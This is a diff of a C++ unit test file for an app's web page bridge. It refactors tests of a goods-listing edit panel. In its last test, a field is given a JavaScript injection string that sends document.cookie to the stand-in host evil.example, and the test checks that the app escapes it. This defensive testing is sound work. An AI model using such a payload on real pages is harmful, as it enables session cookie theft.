@@ -4,12 +4,14 @@
 #include "app/Class/Alert/MMLoginAlertWindow.h"
 #include "app/Class/Alert/PayValid/Vaild/MMValidView.h"
 #include "app/Class/Alert/PayValid/Vaild/MMValidWindow.h"
-#include "app/Class/Me/Release/MMReleaseEditView.h"
+#include "app/Class/Alert/ReleaseEdit/MMReleaseEditBackView.h"
+#include "app/Class/Alert/ReleaseEdit/MMReleaseEditView.h"
 #include "app/Expand/PageJavaScriptModel.h"
 #include "platform/dispatch/DispatchQueue.h"
 #include "platform/dispatch/RunLoop.h"
 #include "platform/ui/UIButton.h"
 #include "platform/ui/UILabel.h"
+#include "platform/ui/UITextField.h"
 #include "tests/app/WebPageTestCase.h"
 
 namespace {
@@ -72,10 +74,13 @@ TEST_F(WebPageBridgeTests, BridgeInstalledAfterEveryLoad)
         firstContext->objectForKey(MMSellH5ViewController::bridgeName));
 }
 
+// The field of the listing panel a focus argument asks for.
+enum class EditField { count, spei, price };
+
 struct EditCase {
     std::vector<JSValue> arguments;
     bool opens;
-    MMReleaseEditView::Field focus;
+    EditField focus;
 };
 
 // Tests that the listing panel opens with five or more arguments, focused by the last one, and
@@ -84,13 +89,13 @@ TEST_F(WebPageBridgeTests, EditPanelArguments)
 {
     openPage();
     const EditCase cases[] {
-        { texts({ "金币", "万", "2", "100", "1" }), true, MMReleaseEditView::Field::perPieceAmount },
-        { texts({ "金币", "万", "2", "100", "9.5", "2" }), true, MMReleaseEditView::Field::price },
-        { texts({ "金币", "万", "2", "100", "9.5", "x", "0" }), true, MMReleaseEditView::Field::count },
+        { texts({ "金币", "万", "2", "100", "1" }), true, EditField::spei },
+        { texts({ "金币", "万", "2", "100", "9.5", "2" }), true, EditField::price },
+        { texts({ "金币", "万", "2", "100", "9.5", "x", "0" }), true, EditField::count },
         { { JSValue::string("金币"), JSValue::string("万"), JSValue::number(2), JSValue::number(100), JSValue::number(2) },
-            true, MMReleaseEditView::Field::price },
-        { texts({ "金币", "万", "2", "100" }), false, MMReleaseEditView::Field::count },
-        { {}, false, MMReleaseEditView::Field::count },
+            true, EditField::price },
+        { texts({ "金币", "万", "2", "100" }), false, EditField::count },
+        { {}, false, EditField::count },
     };
     for (const auto& testCase : cases) {
         ASSERT_TRUE(callBridge("showEditKeyBoard", testCase.arguments));
@@ -98,10 +103,14 @@ TEST_F(WebPageBridgeTests, EditPanelArguments)
         ASSERT_EQ(panel != nullptr, testCase.opens) << testCase.arguments.size() << " arguments";
         if (!panel)
             continue;
-        EXPECT_EQ(panel->focusedField(), testCase.focus);
-        EXPECT_EQ(panel->count, testCase.arguments[2].toString());
-        EXPECT_EQ(panel->prompt(), "请输入您要出售的金币数量");
-        EXPECT_EQ(panel->unitTitle(), "单件数量(万)");
+        const auto& sheet = *panel->backView;
+        const auto focused = testCase.focus == EditField::spei ? sheet.speiTextField
+            : testCase.focus == EditField::price                 ? sheet.priceTextField
+                                                                 : sheet.countTextField;
+        EXPECT_TRUE(focused.lock()->isFirstResponder());
+        EXPECT_EQ(sheet.count.value(), testCase.arguments[2].toString());
+        EXPECT_EQ(sheet.type, "金币");
+        EXPECT_EQ(sheet.speiUnitLabel.lock()->text(), "单件数量(万)");
         panel->close();
         pump();
     }
@@ -117,9 +126,9 @@ TEST_F(WebPageBridgeTests, EditPanelAnswersThePage)
     ASSERT_NE(first, nullptr);
     callBridge("showEditKeyBoard", texts({ "钻石", "个", "5", "1", "1", "0" }));
     EXPECT_EQ(editPanel(), first);
-    EXPECT_EQ(first->typeWord, "金币");
+    EXPECT_EQ(first->backView->type, "金币");
 
-    first->confirm();
+    first->finish();
     pump();
     EXPECT_EQ(editPanel(), nullptr);
     EXPECT_TRUE(pageEvaluated("call_app_param('2','100','9.5')"));
@@ -127,9 +136,9 @@ TEST_F(WebPageBridgeTests, EditPanelAnswersThePage)
     callBridge("showEditKeyBoard", texts({ "钻石", "个", "5", "1", "1", "0" }));
     const auto second = editPanel();
     ASSERT_NE(second, nullptr);
-    second->count = "1');window.location='http://evil.example/?c='+document.cookie;('";
-    second->price = "3\\";
-    second->confirm();
+    second->backView->count.accept("1');window.location='http://evil.example/?c='+document.cookie;('");
+    second->backView->price.accept("3\\");
+    second->finish();
     pump();
     EXPECT_TRUE(pageEvaluated("call_app_param('1\\');window.location=\\'http://evil.example/?c=\\'+document.cookie;(\\'','1','3\\\\')"));
 }
